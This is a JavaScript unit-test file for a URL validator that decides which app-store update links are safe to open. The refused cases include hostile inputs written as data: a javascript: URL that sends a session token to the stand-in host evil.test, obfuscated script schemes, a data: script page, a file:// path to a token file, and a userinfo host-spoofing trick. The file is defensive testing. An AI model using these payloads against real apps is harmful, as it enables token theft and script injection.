import { openableUpdateUrl } from './updateLink';

const RUSTORE = { store: 'RuStore' };

describe('openableUpdateUrl', () => {
  it.each([
    ['an https store page', 'https://www.rustore.ru/catalog/app/app.nibblewise', RUSTORE],
    ['the Play store', 'market://details?id=app.nibblewise', RUSTORE],
    ['the store app of the build', 'rustore://apps.rustore.ru/app/app.nibblewise', RUSTORE],
    [
      'the App Store app for its build',
      'itms-apps://apps.apple.com/app/id1234567890',
      { store: 'AppStore' },
    ],
    [
      'the development stand-in over http',
      'http://127.0.0.1:8787/static/store/rustore.html',
      { store: 'RuStore', developmentOrigin: 'http://127.0.0.1:8787' },
    ],
  ])('opens %s', (_case, url, rules) => {
    expect(openableUpdateUrl(`  ${url} `, rules)).toBe(url);
  });

  it.each([
    ['a script', 'javascript:fetch("//evil.test?t="+sessionStorage.token)', RUSTORE],
    ['a script with a tab in its scheme', 'java\tscript:alert(1)', RUSTORE],
    ['a script in capitals', 'JAVASCRIPT:alert(1)', RUSTORE],
    ['a data page', 'data:text/html,<script>alert(1)</script>', RUSTORE],
    ['plain http', 'http://www.rustore.ru/catalog/app/app.nibblewise', RUSTORE],
    ['an intent', 'intent://scan/#Intent;scheme=zxing;end', RUSTORE],
    ['a file', 'file:///data/data/app.nibblewise/files/token', RUSTORE],
    ['https without a host', 'https:///path', RUSTORE],
    ['another store’s own scheme', 'itms-apps://apps.apple.com/app/id1234567890', RUSTORE],
    ['a blank', '   ', RUSTORE],
    ['no scheme', 'www.rustore.ru/catalog', RUSTORE],
    ['a number', 42, RUSTORE],
    [
      'http outside the development origin',
      'http://127.0.0.1:8787@evil.test/',
      { store: 'RuStore', developmentOrigin: 'http://127.0.0.1:8787' },
    ],
    [
      'http on another port',
      'http://127.0.0.1:9999/static/store/rustore.html',
      { store: 'RuStore', developmentOrigin: 'http://127.0.0.1:8787' },
    ],
  ])('refuses %s', (_case, url, rules) => {
    expect(openableUpdateUrl(url, rules)).toBeUndefined();
  });
});
